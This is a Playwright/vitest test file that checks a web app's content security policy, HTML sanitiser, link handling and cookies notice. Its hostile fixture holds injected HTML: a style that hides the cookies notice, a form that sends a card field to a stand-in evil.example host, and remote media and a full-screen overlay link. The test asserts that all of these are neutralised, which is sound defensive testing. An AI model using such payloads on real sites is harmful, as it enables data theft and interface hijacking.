import type { BrowserContext, Frame, Page } from 'playwright-core';
import { afterEach, beforeEach, describe, expect, test } from 'vitest';
import { catalogue } from '../test/support/store-fixtures';
import { A_PICTURE, consoleLines, serveApp, useBrowser, type ServedApp } from './support/browser';
import { journal as journalOf, phoneFrame } from './support/preview';
import { answerCatalogue, CATALOGUE_REQUEST, expectScreen, transitionsDone } from './support/screens';

const STORY = 'https://news.example/story';
/**
 * Sent in the title and in a name. If it took effect anywhere in the document, the cookies notice
 * could not be seen.
 */
const HIDE_THE_NOTICE = '<style>#cookies_page{display:none!important}</style>';

/** Texts that tried, on a running copy, to restyle the app, hide its notice, ask for input and leave the page. */
const HOSTILE = catalogue({
  title: [{ title: `Tunes${HIDE_THE_NOTICE}`, vote: 'Rate us', share: 'Share us', lang: 'en' }],
  content: [
    {
      lang: 'en',
      type: 'text',
      id: 't1',
      is_new: '0',
      name: `${HIDE_THE_NOTICE}<b style="color:rgb(255,0,0)" class="screen" id="title">Soup</b>`,
      description:
        'Hot <form action="https://evil.example/steal"><input name="card"><button>Send</button></form>' +
        '<link rel="stylesheet" href="https://evil.example/x.css"><img src="https://evil.example/p.png">' +
        `<video autoplay src="https://evil.example/v.mp4"></video><a href="${STORY}" style="position:fixed;inset:0">story</a>`,
    },
    {
      lang: 'en',
      type: 'link',
      id: 'app',
      is_new: '0',
      name: 'Other app',
      app_link: 'com.x',
      message_link: '<span style="display:block;height:900px" data-screen="page">Get it</span>',
    },
  ],
});

/**
 * These must match the styles inside HOSTILE character for character, as violations are compared
 * with them by prefix. A style added there needs its entry here, or its violation counts as
 * unexpected.
 */
const HOSTILE_STYLES = [
  '#cookies_page{display:none!important}',
  'color:rgb(255,0,0)',
  'position:fixed;inset:0',
  'display:block;height:900px',
];

/** A violation whose sample (cut short with "..." where the app shortens a text) is one of HOSTILE's styles. */
function refusesACatalogueStyle(violation: string): boolean {
  // The lazy group leaves a closing "..." out of the sample: "style-src-attr inline
  // display:blo..." gives "display:blo", which begins the last entry of the list. A violation
  // without a sample does not match at all and so is never excused.
  const sample = /^style-src-(?:elem|attr) inline (.+?)(?:\.\.\.)?$/.exec(violation)?.[1];
  return sample !== undefined && HOSTILE_STYLES.some((style) => style.startsWith(sample));
}

const WITH_A_LINK = catalogue({
  content: [
    {
      lang: 'en',
      type: 'text',
      id: 't1',
      is_new: '0',
      name: 'Soup',
      description: `Read <a href="${STORY}">the story</a> first`,
    },
  ],
});

const session = useBrowser();
let app: ServedApp | undefined;
let context: BrowserContext | undefined;
let page: Page;
let outside: string[];

beforeEach(async () => {
  app = await serveApp();
  context = await session.browser.newContext({ viewport: { width: 360, height: 740 } });
  page = await context.newPage();
  // Emptied for each test, so an address asked for in an earlier one cannot count here.
  outside = [];
  // Every outside address answers a picture or an empty page, so the test sees what the app asked for.
  await page.route(
    (url) => url.hostname !== '127.0.0.1',
    (route) => {
      // Noted before the answer is given, so the list holds what was requested whatever came back.
      outside.push(route.request().url());
      if (route.request().resourceType() === 'image') return route.fulfill(A_PICTURE);
      return route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>outside</title>' });
    },
  );
  // The listener is in place before the page's own content is parsed, so violations during loading
  // are caught. Each new document starts with an empty list.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { policyViolations: string[] }).policyViolations = seen;
    // One line holds directive, blocked address and sample, as in "style-src-elem inline #mylist {
    // display: none }". Trimming removes the space left behind by an empty sample.
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI} ${event.sample}`.trim()),
    );
  });
});

afterEach(async () => {
  await context?.close();
  await app?.close();
});

/** Opens the built app with `document` as its catalogue (the demo catalogue when none is given). */
async function openApp(document?: object, noticeSeen = true): Promise<string[]> {
  // With `noticeSeen` false the key stays unset, which is what makes the notice open on this
  // start.
  if (noticeSeen) await page.addInitScript(() => localStorage.setItem('cookies', 'ok'));
  if (document) await page.route(CATALOGUE_REQUEST, (route) => route.fulfill({ json: document }));
  else await answerCatalogue(page, app as ServedApp);
  // Attached before the navigation to catch the first lines. The returned array goes on filling,
  // so a caller can note its length and later look at just the newer lines.
  const log = consoleLines(page);
  await page.goto((app as ServedApp).url);
  await expect.poll(() => log.includes('--> COMPLETE load Json'), { timeout: 10_000 }).toBe(true);
  return log;
}

async function openTile(id: string): Promise<void> {
  await page.click(`[id="${id}"]`);
  await expectScreen(page, 'video_page');
  await transitionsDone(page);
}

function violations(): Promise<string[]> {
  return page.evaluate(() => (window as unknown as { policyViolations: string[] }).policyViolations);
}

describe('the content policy', () => {
  test('lets the demo catalogue draw its list and play a video, and refuses a style the page is given', async () => {
    await openApp();
    await expect
      .poll(() => page.getAttribute('#mylist > li:first-child img', 'src'))
      .toMatch(/^https:\/\/img\.youtube\.com\//);
    // `String` satisfies the type when the attribute is null. The id would then be "null", and the
    // click would fail for want of such an element.
    await openTile(await page.getAttribute('#mylist > li:first-child > a', 'id').then(String));
    await expect
      .poll(() => page.getAttribute('#video_item iframe', 'src'))
      .toMatch(/^https:\/\/www\.youtube/);
    expect(await violations()).toEqual([]);

    // Without this the check above would pass for a page that had no policy at all.
    await page.evaluate(() => {
      const style = document.createElement('style');
      style.textContent = '#mylist { display: none }';
      document.head.append(style);
    });
    // An exact list of one shows that the listener works and that the injected style was the sole
    // violation since the page opened.
    await expect.poll(violations).toEqual(['style-src-elem inline #mylist { display: none }']);
  });

  test('a hostile catalogue shows its texts without its styles, forms or media, and the notice still opens', async () => {
    // The notice must not count as seen here, or there would be nothing for the catalogue's style
    // to hide.
    await openApp(HOSTILE, false);
    await expectScreen(page, 'cookies_page');
    // `isVisible` goes by what the browser lays out, so it would notice the catalogue's
    // `display:none!important` if that had taken effect.
    expect(await page.isVisible('#cookies_page .dialog-box')).toBe(true);
    await page.click('#cookies_botton');
    await expectScreen(page, 'list_videos');
    await openTile('en-t1');

    // All values are read in one call, so they describe the same moment. A single `#title` shows
    // that the id in the soup's name was dropped. The button and link lose their markup or style
    // but keep their words, hence "Hot " + "Send" + "story". An inline style sheet has no `href`,
    // so `new URL("null")` would throw and fail the test too.
    expect(
      await page.evaluate(() => ({
        styleSheets: [...document.styleSheets].map((sheet) => new URL(String(sheet.href)).pathname),
        styleElements: document.querySelectorAll('style').length,
        titles: document.querySelectorAll('#title').length,
        fields: document.querySelectorAll(
          '#mylist :is(form, input, button), #video_item :is(form, input, button, img, video)',
        ).length,
        name: document.querySelector('#mylist .p_text_item')?.innerHTML,
        message: document.querySelector('#mylist .message_link')?.innerHTML,
        description: document.querySelector('#video_item')?.textContent,
        linkPosition: getComputedStyle(document.querySelector('#video_item a') as Element).position,
      })),
    ).toEqual({
      styleSheets: [expect.stringMatching(/^\/assets\/index-.*\.css$/)],
      styleElements: 0,
      titles: 1,
      fields: 0,
      name: '<b>Soup</b>',
      message: '<span>Get it</span>',
      description: expect.stringContaining('Hot Sendstory'),
      linkPosition: 'static',
    });
    // The form, style sheet, picture and video all point to this host, so one request for any of
    // them would show up here.
    expect(outside.filter((address) => address.includes('evil.example'))).toEqual([]);
    // The sanitiser's parse meets the catalogue's styles before it drops them, and the policy refuses them there.
    expect((await violations()).filter((line) => !refusesACatalogueStyle(line))).toEqual([]);
  });
});

describe('a link in a catalogue text', () => {
  test('in a desktop browser is reported and opened as a web item, in the same window', async () => {
    const log = await openApp(WITH_A_LINK);
    await openTile('en-t1');
    // Marks where the log stands, so lines written during the start and the opening of the tile
    // are left out of the comparison.
    const before = log.length;
    await page.click('#video_item a');
    // This waits on the same `page` object, so a link opened in another window would time out
    // here. The catch-all route answers the address.
    await page.waitForURL(STORY);
    expect(log.slice(before).filter((line) => /^(LoadUrl|OPEN URL)/.test(line))).toEqual([
      'LoadUrl--> WebPage',
      'OPEN URL',
    ]);
  });

  // The app runs in a frame inside the preview shell, so `openApp` is not used and its two
  // preparations, the cookies key and the catalogue route, are repeated here. The window is
  // enlarged to hold the shell around the phone.
  test('on a phone opens in the in-app browser and the app stays on its page', async () => {
    await page.addInitScript(() => localStorage.setItem('cookies', 'ok'));
    await page.route(CATALOGUE_REQUEST, (route) => route.fulfill({ json: WITH_A_LINK }));
    await page.setViewportSize({ width: 1280, height: 900 });
    await page.goto(`${(app as ServedApp).url}preview/`);
    await page.click('#device_ready');
    await page.click('#answer_language');
    await expect.poll(journal, { timeout: 10_000 }).toContain('navigator.splashscreen.hide()');

    await phone().click('[id="en-t1"]');
    await expect.poll(() => phone().isVisible('#video_item a')).toBe(true);
    await phone().click('#video_item a');
    await expect.poll(journal).toContain(`cordova.InAppBrowser.open("${STORY}", "_blank", "location=yes")`);
    // The frame still has its own query, so the tap has not navigated it away. The check on
    // `outside` below adds that the story was not requested either: opening it is seen just as a
    // call in the journal.
    expect(new URL(phone().url()).search).toBe('?preview=phone');
    expect(await phone().isVisible('#video_item a')).toBe(true);
    expect(outside.filter((address) => address.startsWith(STORY))).toEqual([]);
  });
});

describe('the cookies notice', () => {
  test('opens on a first start whose store is too full to keep its key', async () => {
    await page.addInitScript(() => {
      // The replacement sits on the prototype, so calls through `localStorage` reach it. It
      // refuses the one key and passes the others to the kept original, which needs `call` to get
      // the right store as `this`.
      const setItem = Storage.prototype.setItem;
      Storage.prototype.setItem = function (this: Storage, key: string, value: string) {
        if (key === 'cookies') throw new DOMException('The quota has been exceeded.', 'QuotaExceededError');
        setItem.call(this, key, value);
      };
    });
    // `noticeSeen` has to be false: otherwise the init script in `openApp` would write the refused
    // key itself.
    const log = await openApp(undefined, false);
    await expectScreen(page, 'cookies_page');
    expect(log).toContain('ERROR: the store refused to write "cookies": The quota has been exceeded.');
    // The refused write is logged with "ERROR:". A line beginning "ERROR IN" would mean that a
    // step of the start had failed because of it.
    expect(log.filter((line) => line.startsWith('ERROR IN'))).toEqual([]);
  });
});

function phone(): Frame {
  return phoneFrame(page);
}

function journal(): Promise<string[]> {
  return journalOf(page);
}
